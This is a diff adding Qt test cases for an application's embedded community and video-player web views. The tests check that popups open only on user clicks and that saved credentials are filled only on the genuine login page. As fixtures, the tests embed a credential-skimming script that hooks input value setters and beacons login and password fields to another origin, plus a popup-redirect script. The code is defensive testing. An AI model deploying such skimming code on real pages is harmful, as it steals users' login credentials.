@@ -297,6 +297,23 @@ class TestCommunityPage : public QObject
                    WaitMs) &&
                loaded(view, url);
     }
+    // Clicks the page's element of that id and waits for the next document, whole, in which the
+    // script `holds` is true.
+    bool clickThrough(QObject *view, const QString &id, const QString &holds)
+    {
+        if (runScript(view, QStringLiteral("window.kyLeft = true; true")) != QVariant(true) ||
+            !clickElement(view, id))
+            return false;
+        return KyWait::until(
+            [&] {
+                return runScript(view,
+                                 QStringLiteral(
+                                     "window.kyLeft !== true && document.readyState === 'complete' && (%1)")
+                                     .arg(holds),
+                                 PollMs) == QVariant(true);
+            },
+            WaitMs);
+    }
     QStringList formFields(QObject *view)
     {
         const QVariant value =
@@ -307,6 +324,16 @@ class TestCommunityPage : public QObject
         return value.toStringList();
     }
     void clickButton(QObject *button) { QMetaObject::invokeMethod(button, "clicked"); }
+    // Publishes a page as the site's users (community/pages/<name>) or the player's uploaders
+    // (embed/<video id>) can.
+    bool publish(const QString &path, const QString &html)
+    {
+        return m_service
+            ->control(QStringLiteral("community_page"), QJsonObject{{"path", path}, {"html", html}})
+            .toObject()
+            .value("ok")
+            .toBool();
+    }
     // A click of the mouse on the middle of the page's element of that id.
     bool clickElement(QObject *view, const QString &id)
     {
@@ -537,6 +564,53 @@ private slots:
         QCOMPARE(m_opened.urls(), QList<QUrl>());
     }
 
+    // A player's page that opens a window on a click anywhere, then leads that window elsewhere
+    // again and again, opens nothing; a link of the player that the user clicks opens in the
+    // system's browser, once.
+    void playerWindowsOnlyByTheUser()
+    {
+        const QString popup = m_otherSite->url(QStringLiteral("/popup?"));
+        const QString watch = m_otherSite->url(QStringLiteral("/watch"));
+        QVERIFY(publish(
+            QStringLiteral("embed/popups"),
+            QStringLiteral("<!DOCTYPE html><html><head><meta charset=\"utf-8\"><title>Popups</title></head>"
+                           "<body style=\"margin:0; background:#111; color:#eee\">"
+                           "<div id=\"screen\" style=\"height:150px\">Click to play</div>"
+                           "<a id=\"watch\" href=\"%2\" target=\"_blank\">Watch elsewhere</a>"
+                           "<script>"
+                           "document.getElementById('screen').addEventListener('click', function () {"
+                           " var w = window.open('%1' + 0); var i = 0;"
+                           " var t = setInterval(function () { if (++i > 4) { clearInterval(t); return; }"
+                           "  try { w.location = '%1' + i; } catch (e) {} }, 200); });"
+                           "</script></body></html>")
+                .arg(popup, watch)));
+        m_opened.clear();
+        LogRecorder log;
+        emit ThreadWeb::getInstance()->tutorialsReceived(
+            QJsonDocument::fromJson(R"J({"topVideos": [{"en": {"name": "Popups", "video_id": "popups"},
+                                                        "fr": {"name": "Popups", "video_id": "popups"}}],
+                                         "tutorials": []})J")
+                .object());
+        const QString address = m_service->url(QStringLiteral("embed/popups")).toString() + "?start=0&rel=0";
+        QTRY_VERIFY2(
+            player() && player()->property("url").toString() == address,
+            qPrintable(player() ? player()->property("url").toString() : QStringLiteral("no player")));
+        QObject *view = player()->property("webView").value<QObject *>();
+        QVERIFY(loaded(view, address));
+        QVERIFY(clickElement(view, QStringLiteral("screen")));
+        // The window is refused, or (before) its five addresses open outside.
+        QTRY_VERIFY_WITH_TIMEOUT(!log.matching(QtWarningMsg, QStringLiteral("refused")).isEmpty() ||
+                                     m_opened.urls().size() >= 5,
+                                 WaitMs);
+        QTest::qWait(1500);
+        QCOMPARE(m_opened.take(), QStringList());
+        QVERIFY(clickElement(view, QStringLiteral("watch")));
+        QTRY_COMPARE_WITH_TIMEOUT(m_opened.urls(), QList<QUrl>{QUrl(watch)}, WaitMs);
+        QTest::qWait(500);
+        QCOMPARE(m_opened.take(), QStringList{watch});
+        QCOMPARE(view->property("url").toString(), address);
+    }
+
     // Only pages of the community site's own origin get the account.
     void loginForm()
     {
@@ -569,6 +643,176 @@ private slots:
         QCOMPARE(formFields(view), (QStringList{"-", "-"}));
         QVERIFY(QMetaObject::invokeMethod(view, "goBack"));
         QVERIFY(loaded(view, site("127.0.0.1", m_otherPort, "fr/connexion-di-zorurev/")));
+    }
+
+    // The site's login page only: a page of the site's origin that the site's users wrote (on
+    // another path, with fields of the same ids) gets nothing, even for another account; the
+    // login page gets the account at its load and for another account, never through a hook the
+    // page planted on the fields nor into its frames, and never while the site says the user is
+    // logged in there.
+    void loginFormOnlyOnTheLoginPage()
+    {
+        QObject *view = siteView();
+        QVERIFY(view);
+        m_account->setLoggedInUser(QStringLiteral("alice"));
+        m_account->setLoggedInUserPsw(kPassword);
+        const int port = m_service->port();
+
+        // A page of the site's origin reading the fields, through hooks on their setters and by
+        // looking, and sending what it finds to another origin.
+        const QString stolen = m_otherSite->url(QStringLiteral("/stolen?"));
+        QVERIFY(publish(
+            QStringLiteral("community/pages/reader"),
+            QStringLiteral(
+                "<!DOCTYPE html><html><head><meta charset=\"utf-8\"><title>Reader</title></head>"
+                "<body><form><input id=\"ks_user_login\"><input id=\"ks_user_pass\" type=\"password\">"
+                "</form><script>window.stolen = [];"
+                "function take(v) { if (v) { window.stolen.push(v);"
+                " new Image().src = '%1' + encodeURIComponent(v); } }"
+                "var own = Object.getOwnPropertyDescriptor(HTMLInputElement.prototype, 'value');"
+                "Object.defineProperty(HTMLInputElement.prototype, 'value', {configurable: true,"
+                " get: function () { return own.get.call(this); },"
+                " set: function (v) { take(v); own.set.call(this, v); }});"
+                "setInterval(function () { ['ks_user_login', 'ks_user_pass'].forEach(function (id) {"
+                " take(own.get.call(document.getElementById(id))); }); }, 50);"
+                "</script></body></html>")
+                .arg(stolen)));
+        const QString reader = site("127.0.0.1", port, "pages/reader");
+        QVERIFY(open(view, reader));
+        m_account->setLoggedInUser(QStringLiteral("carol"));
+        QTest::qWait(500);
+        QCOMPARE(formFields(view), (QStringList{"", ""}));
+        QCOMPARE(runScript(view, QStringLiteral("window.stolen.length")).toInt(), 0);
+        m_account->setLoggedInUser(QStringLiteral("alice"));
+
+        // The login page, its fields' setter hooked by a script of the page, a frame holding
+        // fields of the same ids: only the top document's fields get the account.
+        const QString login = site("127.0.0.1", port, "di-zorurev-login");
+        QVERIFY(open(view, login));
+        QTRY_COMPARE_WITH_TIMEOUT(formFields(view), (QStringList{"alice", kPassword}), WaitMs);
+        QCOMPARE(
+            runScript(view,
+                      QStringLiteral(
+                          "window.hooked = [];"
+                          "var own = Object.getOwnPropertyDescriptor(HTMLInputElement.prototype, 'value');"
+                          "Object.defineProperty(HTMLInputElement.prototype, 'value', {configurable: true,"
+                          " get: function () { return own.get.call(this); },"
+                          " set: function (v) { window.hooked.push(v); own.set.call(this, v); }});"
+                          "document.body.insertAdjacentHTML('beforeend', '<iframe id=\"frame\" srcdoc=\""
+                          "<input id=ks_user_login><input id=ks_user_pass>\"></iframe>');"
+                          "true"))
+                .toBool(),
+            true);
+        QTRY_COMPARE_WITH_TIMEOUT(
+            runScript(view, QStringLiteral("document.getElementById('frame').contentDocument.readyState"))
+                .toString(),
+            QStringLiteral("complete"), WaitMs);
+        m_account->setLoggedInUserPsw(QStringLiteral("another \"secret\""));
+        QTRY_COMPARE_WITH_TIMEOUT(formFields(view), (QStringList{"alice", "another \"secret\""}), WaitMs);
+        QCOMPARE(runScript(view, QStringLiteral("window.hooked.length")).toInt(), 0);
+        QCOMPARE(runScript(
+                     view,
+                     QStringLiteral(
+                         "var d = document.getElementById('frame').contentDocument;"
+                         "[d.getElementById('ks_user_login').value, d.getElementById('ks_user_pass').value]"))
+                     .toStringList(),
+                 (QStringList{"", ""}));
+        m_account->setLoggedInUserPsw(kPassword);
+        QTRY_COMPARE_WITH_TIMEOUT(formFields(view), (QStringList{"alice", kPassword}), WaitMs);
+
+        // Once for each load: what the user typed in its place stays, even as the page moves within
+        // itself.
+        QVERIFY(clickElement(view, QStringLiteral("ks_user_login")));
+        QTest::keyClick(window(), Qt::Key_A, Qt::ControlModifier);
+        for (const char key : {'z', 'e', 'd'})
+            QTest::keyClick(window(), key);
+        QTRY_COMPARE_WITH_TIMEOUT(formFields(view), (QStringList{"zed", kPassword}), WaitMs);
+        QCOMPARE(
+            runScript(view, QStringLiteral(
+                                "history.pushState({}, '', location.href); location.hash = 'files'; true"))
+                .toBool(),
+            true);
+        QTest::qWait(1000);
+        QCOMPARE(formFields(view), (QStringList{"zed", kPassword}));
+
+        // Logged in on the site with the account: its login page, marked so, is left empty, even
+        // for another account; logged out, it is filled again.
+        m_service->addUser(QStringLiteral("alice"), kPassword, QStringLiteral("alice@example.invalid"));
+        QVERIFY(open(view, login));
+        QTRY_COMPARE_WITH_TIMEOUT(formFields(view), (QStringList{"alice", kPassword}), WaitMs);
+        QVERIFY(clickThrough(view, QStringLiteral("ks_submit"),
+                             QStringLiteral("document.getElementById('ks_session') !== null")));
+        QVERIFY(loaded(view, login));
+        QCOMPARE(formFields(view), (QStringList{"", ""}));
+        m_account->setLoggedInUser(QStringLiteral("carol"));
+        QTest::qWait(500);
+        QCOMPARE(formFields(view), (QStringList{"", ""}));
+        m_account->setLoggedInUser(QStringLiteral("alice"));
+        QVERIFY(clickThrough(view, QStringLiteral("ks_logout"),
+                             QStringLiteral("document.getElementById('ks_session') === null")));
+        QTRY_COMPARE_WITH_TIMEOUT(formFields(view), (QStringList{"alice", kPassword}), WaitMs);
+        QVERIFY(!m_otherSite->paths().join(' ').contains(QStringLiteral("/stolen")));
+    }
+
+    // A page of the site opening windows elsewhere, after a click on a button or a key typed in a
+    // field, opens nothing; a link to a new window that the user clicks opens in the system's
+    // browser, and only its own address.
+    void windowsOnlyByTheUser_data()
+    {
+        // The element the user acts on; whether a key is typed there; the page (of the other
+        // site) that opens outside.
+        QTest::addColumn<QString>("element");
+        QTest::addColumn<bool>("typing");
+        QTest::addColumn<QString>("opened");
+        QTest::addColumn<bool>("refusal");
+        QTest::newRow("click on a button") << "button" << false << "" << true;
+        QTest::newRow("key typed in a field") << "field" << true << "" << true;
+        QTest::newRow("click on a link to a new window") << "link" << false << "/linked" << false;
+        // The page's window takes the click for itself: the web engine asks no window for the
+        // link then.
+        QTest::newRow("click on a link whose script opens another window first")
+            << "both" << false << "" << true;
+    }
+
+    void windowsOnlyByTheUser()
+    {
+        QFETCH(QString, element);
+        QFETCH(bool, typing);
+        QFETCH(QString, opened);
+        QFETCH(bool, refusal);
+        QObject *view = siteView();
+        QVERIFY(view);
+        const QString other = m_otherSite->url(QString());
+        QVERIFY(publish(
+            QStringLiteral("community/pages/windows"),
+            QStringLiteral("<!DOCTYPE html><html><head><meta charset=\"utf-8\"><title>Windows</title></head>"
+                           "<body style=\"font-size: 24px\">"
+                           "<p><button id=\"button\" onclick=\"window.open('%1/button')\">Play</button></p>"
+                           "<p><input id=\"field\" onkeydown=\"window.open('%1/typed')\"></p>"
+                           "<p><a id=\"link\" href=\"%1/linked\" target=\"_blank\">A link</a></p>"
+                           "<p><a id=\"both\" href=\"%1/linked-too\" target=\"_blank\""
+                           " onclick=\"window.open('%1/extra')\">Another link</a></p>"
+                           "</body></html>")
+                .arg(other)));
+        const QString page = site("127.0.0.1", m_service->port(), "pages/windows");
+        QVERIFY(open(view, page));
+        m_opened.clear();
+        LogRecorder log;
+        QVERIFY(clickElement(view, element));
+        if (typing)
+            QTest::keyClick(window(), Qt::Key_A);
+        if (refusal)
+            QTRY_VERIFY_WITH_TIMEOUT(!log.matching(QtWarningMsg, QStringLiteral("refused")).isEmpty() ||
+                                         !m_opened.urls().isEmpty(),
+                                     WaitMs);
+        if (!opened.isEmpty())
+            QTRY_VERIFY_WITH_TIMEOUT(!m_opened.urls().isEmpty(), WaitMs);
+        QTest::qWait(500);
+        QCOMPARE(m_opened.take(), opened.isEmpty() ? QStringList() : QStringList{other + opened});
+        QVERIFY(loaded(view, page));
+        if (typing)
+            QCOMPARE(runScript(view, QStringLiteral("document.getElementById('field').value")).toString(),
+                     QStringLiteral("a"));
     }
 
     void downloads_data()
